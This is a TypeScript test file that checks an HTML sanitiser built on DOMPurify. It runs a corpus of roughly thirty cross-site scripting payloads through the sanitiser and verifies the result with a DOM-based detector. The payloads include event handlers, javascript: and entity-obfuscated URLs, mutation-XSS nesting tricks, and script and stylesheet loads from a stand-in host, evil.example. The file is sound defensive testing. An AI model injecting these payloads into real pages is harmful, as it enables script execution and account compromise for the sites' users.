/*
 * Runs a corpus of harmful markup and some ordinary markup through sanitizeHtml and inspects the
 * results as parsed DOM. dangersOf is the shared detector: it parses a string into a detached
 * element and lists what it finds there. It is applied first to the raw corpus, where each entry
 * must be reported, and then to the sanitised output, where nothing may be; the second check means
 * something only because of the first. The remaining tests cover the other side, that formatting,
 * surrounding text and plain text survive.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize.ts';

// DOMPurify over jsdom, as the pages run it over the web view's own parser.

/** Markup that, inserted unchecked, runs script, leaves its box or poses as the page. */
const ATTACKS: readonly string[] = [
  '<script>window.__ran = 1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__ran = 1">',
  '<img src="x" ONERROR=window.__ran=1>',
  '<svg onload="window.__ran = 1"><circle r="1"/></svg>',
  '<svg><script>window.__ran = 1</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__ran=1></style></mglyph></table></mtext></math>',
  '<marquee onstart="window.__ran = 1">x</marquee>',
  '<div onclick="window.__ran = 1" onmouseover="window.__ran = 1">tap</div>',
  '<a href="javascript:window.__ran=1">link</a>',
  '<a href="JaVaScRiPt:window.__ran=1">link</a>',
  '<a href="jav&#x09;ascript:window.__ran=1">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>',
  '<a href="  javascript:window.__ran=1">link</a>',
  '<a href="vbscript:msgbox(1)">link</a>',
  '<a href="data:text/html,<script>window.__ran=1</script>">link</a>',
  '<iframe src="javascript:window.__ran=1"></iframe>',
  '<iframe srcdoc="<script>window.__ran=1</script>"></iframe>',
  '<object data="javascript:window.__ran=1"></object>',
  '<embed src="javascript:window.__ran=1">',
  '<form action="javascript:window.__ran=1"><input type="submit" value="确定"></form>',
  '<button formaction="javascript:window.__ran=1">确定</button>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__ran=1">',
  '<base href="javascript:/">',
  '<link rel="stylesheet" href="//evil.example/x.css">',
  '<style>body { display: none }</style>',
  '<details open ontoggle="window.__ran = 1">x</details>',
  '<video><source onerror="window.__ran = 1"></video>',
  '<template><script>window.__ran = 1</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>',
  '<p>text<!--><img src=x onerror=window.__ran=1>--></p>',
  '"><img src=x onerror=window.__ran=1>',
  '<img src="x" style="x:expression(alert(1))" onerror="window.__ran = 1">',
];

/**
 * Joined into one selector list for querySelectorAll, so an element is reported for being there at
 * all, whatever attributes it has. An entry added here also has to be something sanitizeHtml
 * removes, or the corpus test fails.
 */
const FORBIDDEN_ELEMENTS =
  'script, iframe, object, embed, form, input, button, textarea, select, meta, base, link, style, svg, math';
/**
 * Compared with lower-cased attribute names, so entries must be in lower case. Being listed does
 * not make an attribute a finding; its value decides.
 */
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];

/** What the markup would do once parsed into a page. */
function dangersOf(markup: string): string[] {
  // Going through the parser matters: entities and odd nesting are resolved as on a page. The href
  // written with `&#x09;` in the corpus reaches the checks below with a real tab in it, which a
  // search of the raw string would miss.
  const box = document.createElement('div');
  box.innerHTML = markup;
  const found: string[] = [];
  for (const el of box.querySelectorAll(FORBIDDEN_ELEMENTS)) found.push(`<${el.localName}>`);
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      if (/^on/i.test(attr.name)) found.push(`${el.localName}[${attr.name}]`);
      if (ADDRESS_ATTRIBUTES.includes(attr.name.toLowerCase())) {
        // Browsers drop tabs and newlines inside a scheme and ignore leading spaces.
        // eslint-disable-next-line no-control-regex -- control characters are what a scheme hides behind
        const address = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
        if (/^(javascript|vbscript):/.test(address)) found.push(`${el.localName}[${attr.name}] script`);
        // Pictures may carry their bytes in the address, so `data:` counts as a finding on other
        // elements only.
        if (address.startsWith('data:') && el.localName !== 'img') found.push(`${el.localName} data`);
      }
    }
  }
  // A template keeps its children in a separate `content` fragment that querySelectorAll on the
  // box does not enter, so a script in there needs a look of its own.
  for (const template of box.querySelectorAll('template')) {
    if (template.content.querySelector('script')) found.push('<template><script>');
  }
  return found;
}

describe('sanitizeHtml', () => {
  it('finds the dangers in the corpus unchecked, so the checks below check something', () => {
    // Compares the undetected entries themselves with an empty list, so a failure prints the
    // markup that dangersOf missed.
    expect(ATTACKS.filter((markup) => dangersOf(markup).length === 0)).toEqual([]);
  });

  it.each(ATTACKS)('leaves nothing that runs or leaves its box: %s', (markup) => {
    const clean = sanitizeHtml(markup);
    expect(dangersOf(clean)).toEqual([]);
    // Sanitising again changes nothing: the result is stable markup, not a half-parsed trick.
    expect(sanitizeHtml(clean)).toBe(clean);
  });

  it('keeps formatting, tables, links and pictures', () => {
    const markup =
      '<p style="color: red"><b>前台</b> <i>24 小时</i><br>电话 <u>0755-1234</u></p>' +
      '<ul><li>一</li><li>二</li></ul>' +
      '<table><tbody><tr><td>物业</td></tr></tbody></table>' +
      '<a href="https://estate.example/about">介绍</a><img src="https://estate.example/a.png" alt="大楼">';
    // Results are read back through the DOM instead of compared as strings, so a harmless
    // difference in serialisation does not fail the test.
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml(markup);
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color: red');
    expect(box.querySelector('b')?.textContent).toBe('前台');
    expect(box.querySelectorAll('li')).toHaveLength(2);
    expect(box.querySelector('td')?.textContent).toBe('物业');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://estate.example/about');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://estate.example/a.png');
    expect(box.textContent).toContain('电话 0755-1234');
  });

  it('keeps the text around what it removes', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml('<p>欢迎<script>x()</script>入住</p><img src=x onerror=y()>');
    expect(box.textContent).toBe('欢迎入住');
    // The picture must survive without its handler: had it been removed, `?.` would give
    // undefined, which is not false.
    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false);
  });

  it('gives plain text back as the same text, and nothing for nothing', () => {
    expect(sanitizeHtml('')).toBe('');
    const box = document.createElement('div');
    // A "<" followed by a space opens no tag, so the parser keeps it as text. The sanitiser may
    // hand it back as an entity, hence the comparison after parsing.
    box.innerHTML = sanitizeHtml('物业公司 A & B < C');
    expect(box.textContent).toBe('物业公司 A & B < C');
  });
});
